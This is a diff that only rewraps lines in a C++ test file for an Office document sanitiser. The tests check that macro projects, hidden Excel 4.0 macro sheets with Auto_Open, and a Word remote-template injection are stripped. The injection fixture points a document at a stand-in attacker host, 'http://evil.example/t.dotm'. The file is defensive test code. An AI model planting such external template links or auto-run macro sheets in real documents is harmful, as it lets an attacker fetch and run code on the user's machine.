@@ -39,7 +39,8 @@ void keepAsFixture(const std::string& path, const std::string& name) {
   t::CopyFile(path, dir + "/" + name);
 }
 
-std::map<std::string, std::string> digests(const std::string& path, bool* allDeflated = nullptr, bool* anyDir = nullptr) {
+std::map<std::string, std::string> digests(const std::string& path, bool* allDeflated = nullptr,
+                                           bool* anyDir = nullptr) {
   std::map<std::string, std::string> m;
   if (allDeflated) *allDeflated = true;
   if (anyDir) *anyDir = false;
@@ -82,9 +83,11 @@ TEST(OpenXmlWriter, UnchangedPackageKeepsEveryFileMember) {
 TEST(OpenXmlWriter, PartListOperations) {
   t::TempDir dir;
   const std::string src = dir / "src.docx";
-  t::BuildPackage(src, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
-                                 Part("word/document.xml", t::WordDocument(t::WordParagraph("Body"))),
-                                 Part("word/styles.xml", "<styles/>"), Part("docProps/app.xml", "<app/>")}});
+  t::BuildPackage(src, {"",
+                        {},
+                        {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
+                         Part("word/document.xml", t::WordDocument(t::WordParagraph("Body"))),
+                         Part("word/styles.xml", "<styles/>"), Part("docProps/app.xml", "<app/>")}});
   auto bytesOf = [](const std::string& s) { return common::Bytes(s.begin(), s.end()); };
 
   auto w = writerFor(src);
@@ -95,10 +98,12 @@ TEST(OpenXmlWriter, PartListOperations) {
   EXPECT_FALSE(w->DeleteFile("docProps/app.xml"));
   EXPECT_EQ(w->UpdateFile({"docProps/app.xml", bytesOf("<app/>")}).text(), "update failed. docProps/app.xml not exist");
   EXPECT_FALSE(w->AddFile({"custom/new.xml", bytesOf("<new/>")}));
-  EXPECT_EQ(w->AddFile({"word/styles.xml", bytesOf("<dup/>")}).text(), "add file failed. file is exist:word/styles.xml");
+  EXPECT_EQ(w->AddFile({"word/styles.xml", bytesOf("<dup/>")}).text(),
+            "add file failed. file is exist:word/styles.xml");
 
   const std::string out = saved(*w, dir / "out.docx");
-  EXPECT_EQ(names(out), (std::vector<std::string>{"[Content_Types].xml", "word/document.xml", "word/styles.xml", "custom/new.xml"}));
+  EXPECT_EQ(names(out), (std::vector<std::string>{"[Content_Types].xml", "word/document.xml", "word/styles.xml",
+                                                  "custom/new.xml"}));
   EXPECT_EQ(t::ReadPart(out, "word/styles.xml"), "<styles new=\"1\"/>");
   EXPECT_EQ(t::ReadPart(out, "word/document.xml"), t::WordDocument(t::WordParagraph("Body")));
   EXPECT_EQ(t::ReadPart(out, "custom/new.xml"), "<new/>");
@@ -107,8 +112,10 @@ TEST(OpenXmlWriter, PartListOperations) {
 TEST(OpenXmlWriter, NamesThatDifferOnlyInCaseKeepTheirOwnBytes) {
   t::TempDir dir;
   const std::string src = dir / "case.docx";
-  t::BuildPackage(src, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
-                                 Part("word/document.xml", "<a/>"), Part("word/Document.xml", "<b/>")}});
+  t::BuildPackage(src, {"",
+                        {},
+                        {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
+                         Part("word/document.xml", "<a/>"), Part("word/Document.xml", "<b/>")}});
   auto w = writerFor(src);
   ASSERT_TRUE(w);
   const std::string out = saved(*w, dir / "out.docx");
@@ -119,8 +126,11 @@ TEST(OpenXmlWriter, NamesThatDifferOnlyInCaseKeepTheirOwnBytes) {
 TEST(OpenXmlWriter, FailuresOfTheSourceFailTheWrite) {
   t::TempDir dir;
   const std::string src = dir / "bad.docx";
-  t::BuildPackage(src, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
-                                 Part("word/document.xml", "<document-body/>")}, true});
+  t::BuildPackage(src, {"",
+                        {},
+                        {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
+                         Part("word/document.xml", "<document-body/>")},
+                        true});
   std::string bytes = t::ReadFile(src);
   bytes[bytes.find("<document-body/>") + 1] = 'D';
   t::WriteFile(src, bytes);
@@ -128,14 +138,17 @@ TEST(OpenXmlWriter, FailuresOfTheSourceFailTheWrite) {
   ASSERT_TRUE(w);
   EXPECT_EQ(w->SaveToBuffer().errorText(), "zip: checksum error");
 
-  EXPECT_EQ(InitWriterOpenXMLFile(dir / "missing.docx", "").errorText(), "open " + dir.path() + "/missing.docx: No such file or directory");
+  EXPECT_EQ(InitWriterOpenXMLFile(dir / "missing.docx", "").errorText(),
+            "open " + dir.path() + "/missing.docx: No such file or directory");
 }
 
 TEST(OpenXmlWriter, SaveFileOverItsOwnSource) {
   t::TempDir dir;
   const std::string src = dir / "self.docx";
-  t::BuildPackage(src, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
-                                 Part("word/document.xml", t::WordDocument(t::WordParagraph("Self")))}});
+  t::BuildPackage(src, {"",
+                        {},
+                        {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
+                         Part("word/document.xml", t::WordDocument(t::WordParagraph("Self")))}});
   auto w = writerFor(src);
   ASSERT_TRUE(w);
   EXPECT_EQ(w->SaveFile().text(), "outfile name is empty");
@@ -163,14 +176,19 @@ std::string macroDocx(const t::TempDir& dir, const std::string& defaultEntry, co
   const std::string base = t::OpenXMLTestData("harmless-clean.docm");
   std::string ct = t::ReadPart(base, "[Content_Types].xml");
   ct.insert(ct.find("<Default Extension=\"rels\""), defaultEntry);
-  ct.insert(ct.find("</Types>"), kVbaDataOverride + "<Override PartName=\"/word/vbaProject.bin\" ContentType=\"application/vnd.ms-office.vbaProject\"/>");
+  ct.insert(ct.find("</Types>"),
+            kVbaDataOverride +
+                "<Override PartName=\"/word/vbaProject.bin\" ContentType=\"application/vnd.ms-office.vbaProject\"/>");
   std::string rels = t::ReadPart(base, "word/_rels/document.xml.rels");
   rels.insert(rels.find("</Relationships>"), Rel("rId9", kVbaProjectRel, "vbaProject.bin"));
   const std::string path = dir / name;
-  t::BuildPackage(path, {base, {}, {Part("[Content_Types].xml", ct), Part("word/_rels/document.xml.rels", rels),
-                                    t::PartFromFile("word/vbaProject.bin", t::WordVBAProject()),
-                                    Part("word/_rels/vbaProject.bin.rels", RelationshipsWith(Rel("rId1", kVbaDataRel, "vbaData.xml"))),
-                                    Part("word/vbaData.xml", kVbaData)}});
+  t::BuildPackage(path,
+                  {base,
+                   {},
+                   {Part("[Content_Types].xml", ct), Part("word/_rels/document.xml.rels", rels),
+                    t::PartFromFile("word/vbaProject.bin", t::WordVBAProject()),
+                    Part("word/_rels/vbaProject.bin.rels", RelationshipsWith(Rel("rId1", kVbaDataRel, "vbaData.xml"))),
+                    Part("word/vbaData.xml", kVbaData)}});
   keepAsFixture(path, "macro.docm");
   return path;
 }
@@ -212,7 +230,8 @@ TEST(OpenXmlMacros, TheDefaultEntryIsFoundInAnyCaseButOnlyAsWritten) {
     bool removed;
   } cases[] = {
       {"other letter case", "<default extension=\"BIN\" contenttype=\"application/VND.ms-office.vbaProject\"/>", true},
-      {"attributes in another order", "<Default ContentType=\"application/vnd.ms-office.vbaProject\" Extension=\"bin\"/>", false},
+      {"attributes in another order",
+       "<Default ContentType=\"application/vnd.ms-office.vbaProject\" Extension=\"bin\"/>", false},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
@@ -233,14 +252,18 @@ TEST(OpenXmlMacros, RelationshipsWithWhiteSpaceBetweenThemStay) {
   const std::string ct = ContentTypesWith(t::VBAProjectDefault() + Override("/word/document.xml", t::WordMain()));
   const std::string rels = RelationshipsWith("\n  " + Rel("rId1", kVbaProjectRel, "vbaProject.bin") + "\n");
   const std::string src = dir / "ws.docm";
-  t::BuildPackage(src, {"", {}, {Part("[Content_Types].xml", ct), Part("word/document.xml", t::WordDocument("")),
-                                 Part("word/_rels/document.xml.rels", rels), t::PartFromFile("word/vbaProject.bin", t::WordVBAProject())}});
+  t::BuildPackage(
+      src, {"",
+            {},
+            {Part("[Content_Types].xml", ct), Part("word/document.xml", t::WordDocument("")),
+             Part("word/_rels/document.xml.rels", rels), t::PartFromFile("word/vbaProject.bin", t::WordVBAProject())}});
   auto w = writerFor(src);
   ASSERT_TRUE(w);
   DocxCleanAllMacros(*w);
   const std::string out = saved(*w, dir / "out.docm");
   EXPECT_EQ(t::ReadPart(out, "word/_rels/document.xml.rels"), rels);
-  EXPECT_EQ(names(out), (std::vector<std::string>{"[Content_Types].xml", "word/document.xml", "word/_rels/document.xml.rels"}));
+  EXPECT_EQ(names(out),
+            (std::vector<std::string>{"[Content_Types].xml", "word/document.xml", "word/_rels/document.xml.rels"}));
 }
 
 // The Excel 4.0 sample, with its macro sheet hidden, a value on its
@@ -250,14 +273,18 @@ std::string macroSheetWorkbook(const t::TempDir& dir, const std::string& defined
   std::string wb = t::ReadPart(base, "xl/workbook.xml");
   wb = common::ReplaceAll(wb, "<sheet name=\"Macro1\" sheetId=\"2\" r:id=\"rId1\"/>",
                           "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>");
-  wb = common::ReplaceAll(wb, "<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>",
-                          "<definedNames>" + definedNames + "</definedNames>");
+  wb = common::ReplaceAll(
+      wb, "<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>",
+      "<definedNames>" + definedNames + "</definedNames>");
   std::string sheet = t::ReadPart(base, "xl/worksheets/sheet1.xml");
-  sheet = common::ReplaceAll(sheet, "<sheetData/>",
-                             "<sheetData><row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Kept value</t></is></c></row></sheetData>");
+  sheet = common::ReplaceAll(
+      sheet, "<sheetData/>",
+      "<sheetData><row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Kept value</t></is></c></row></sheetData>");
   const std::string path = dir / "x4.xlsm";
-  t::BuildPackage(path, {base, {}, {Part("xl/workbook.xml", wb), Part("xl/worksheets/sheet1.xml", sheet),
-                                    Part("xl/macrosheets/_rels/sheet1.xml.rels", RelationshipsWith(""))}});
+  t::BuildPackage(path, {base,
+                         {},
+                         {Part("xl/workbook.xml", wb), Part("xl/worksheets/sheet1.xml", sheet),
+                          Part("xl/macrosheets/_rels/sheet1.xml.rels", RelationshipsWith(""))}});
   keepAsFixture(path, "macrosheet.xlsm");
   return path;
 }
@@ -275,7 +302,8 @@ TEST(OpenXmlMacros, SpreadsheetLosesItsMacroSheets) {
   ASSERT_FALSE(XlsxCleanAllMacros(*w));
   const std::string out = saved(*w, dir / "clean.xlsm");
 
-  for (const std::string& n : ::sifter::openxml::names(out)) EXPECT_FALSE(common::StartsWith(n, "xl/macrosheets/")) << n;
+  for (const std::string& n : ::sifter::openxml::names(out))
+    EXPECT_FALSE(common::StartsWith(n, "xl/macrosheets/")) << n;
   const std::string ct = t::ReadPart(out, "[Content_Types].xml");
   EXPECT_FALSE(common::Contains(ct, "macrosheet"));
   EXPECT_TRUE(common::Contains(ct, "<Override PartName=\"/xl/worksheets/sheet1.xml\""));
@@ -289,9 +317,10 @@ TEST(OpenXmlMacros, SpreadsheetLosesItsMacroSheets) {
   // the remaining sheet keeps that sheet (now the first) as its scope; the
   // formula is written back well-formed.
   EXPECT_TRUE(common::Contains(
-      wb, "<definedNames><definedName name=\"_xlnm.Print_Area\" localSheetId=\"0\">Sheet1!$A$1:$B$2</definedName>"
-          "<definedName name=\"Formula\" comment=\"a &amp; b\">IF(Sheet1!$A$1&lt;1,&quot;x&amp;y&quot;,0)</definedName>"
-          "</definedNames>"))
+      wb,
+      "<definedNames><definedName name=\"_xlnm.Print_Area\" localSheetId=\"0\">Sheet1!$A$1:$B$2</definedName>"
+      "<definedName name=\"Formula\" comment=\"a &amp; b\">IF(Sheet1!$A$1&lt;1,&quot;x&amp;y&quot;,0)</definedName>"
+      "</definedNames>"))
       << wb;
   DEFINEDNAMES parsed;
   ASSERT_FALSE(ParseXMLTag(wb, "<definedNames>", "</definedNames>", parsed));
@@ -329,8 +358,10 @@ TEST(OpenXmlMacros, OfficeWorkbookWithAProjectButNoMacroSheets) {
   ASSERT_TRUE(ParseRelationships(rels).ok());
   EXPECT_EQ(ParseRelationships(rels)->Relationships.size(), 4u);
   // This workbook's "bin" default belongs to its printer settings: it stays.
-  EXPECT_TRUE(common::Contains(t::ReadPart(out, "[Content_Types].xml"),
-                               "<Default Extension=\"bin\" ContentType=\"application/vnd.openxmlformats-officedocument.spreadsheetml.printerSettings\"/>"));
+  EXPECT_TRUE(common::Contains(
+      t::ReadPart(out, "[Content_Types].xml"),
+      "<Default Extension=\"bin\" "
+      "ContentType=\"application/vnd.openxmlformats-officedocument.spreadsheetml.printerSettings\"/>"));
   auto pkg = InitOpenXmlFile(out);
   ASSERT_TRUE(pkg.ok());
   EXPECT_FALSE(pkg->HasVBAProject);
@@ -347,7 +378,10 @@ TEST(OpenXmlMacros, SpreadsheetFailures) {
     std::string error;
   } cases[] = {
       {"no workbook relationships", {"xl/_rels/workbook.xml.rels"}, {}, "archive is empty"},
-      {"broken workbook relationships", {}, {Part("xl/_rels/workbook.xml.rels", "<Relationships")}, "XML syntax error at offset 13: Error parsing start element tag"},
+      {"broken workbook relationships",
+       {},
+       {Part("xl/_rels/workbook.xml.rels", "<Relationships")},
+       "XML syntax error at offset 13: Error parsing start element tag"},
       {"no workbook part", {"xl/workbook.xml"}, {}, "archive is empty"},
   };
   for (const Case& c : cases) {
@@ -363,23 +397,32 @@ TEST(OpenXmlMacros, SpreadsheetFailures) {
 TEST(OpenXmlMacros, RemoveWordTemplateInjection) {
   t::TempDir dir;
   const char* attached = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate";
-  const std::string settings =
-      t::XmlDecl() + "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom w:percent=\"100\"/><w:attachedTemplate r:id=\"rId1\"/><w:defaultTabStop/></w:settings>";
-  const std::string app = t::XmlDecl() + "<Properties>\n<Template>http://evil.example/t.dotm</Template><Pages>1</Pages>\n</Properties>";
+  const std::string settings = t::XmlDecl() +
+                               "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom w:percent=\"100\"/><w:attachedTemplate "
+                               "r:id=\"rId1\"/><w:defaultTabStop/></w:settings>";
+  const std::string app =
+      t::XmlDecl() + "<Properties>\n<Template>http://evil.example/t.dotm</Template><Pages>1</Pages>\n</Properties>";
   const std::string src = dir / "t.docx";
-  t::BuildPackage(src, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
-                                 Part("word/document.xml", t::WordDocument(t::WordParagraph("T"))), Part("word/settings.xml", settings),
-                                 Part("word/_rels/settings.xml.rels", RelationshipsWith(Rel("rId1", attached, "http://evil.example/t.dotm", "External"))),
-                                 Part("docProps/app.xml", app)}});
+  t::BuildPackage(
+      src, {"",
+            {},
+            {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
+             Part("word/document.xml", t::WordDocument(t::WordParagraph("T"))), Part("word/settings.xml", settings),
+             Part("word/_rels/settings.xml.rels",
+                  RelationshipsWith(Rel("rId1", attached, "http://evil.example/t.dotm", "External"))),
+             Part("docProps/app.xml", app)}});
   auto w = writerFor(src);
   ASSERT_TRUE(w);
   w->DocxRemoveWordTemplateInjection();
   keepAsFixture(src, "template.docx");
   const std::string out = saved(*w, dir / "out.docx");
-  EXPECT_EQ(names(out), (std::vector<std::string>{"[Content_Types].xml", "word/document.xml", "word/settings.xml", "docProps/app.xml"}));
+  EXPECT_EQ(names(out), (std::vector<std::string>{"[Content_Types].xml", "word/document.xml", "word/settings.xml",
+                                                  "docProps/app.xml"}));
   EXPECT_EQ(t::ReadPart(out, "word/settings.xml"),
-            t::XmlDecl() + "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom w:percent=\"100\"/><w:defaultTabStop/></w:settings>");
-  EXPECT_EQ(t::ReadPart(out, "docProps/app.xml"), t::XmlDecl() + "<Properties>\n<Template>Normal</Template><Pages>1</Pages>\n</Properties>");
+            t::XmlDecl() +
+                "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom w:percent=\"100\"/><w:defaultTabStop/></w:settings>");
+  EXPECT_EQ(t::ReadPart(out, "docProps/app.xml"),
+            t::XmlDecl() + "<Properties>\n<Template>Normal</Template><Pages>1</Pages>\n</Properties>");
 }
 
 }  // namespace
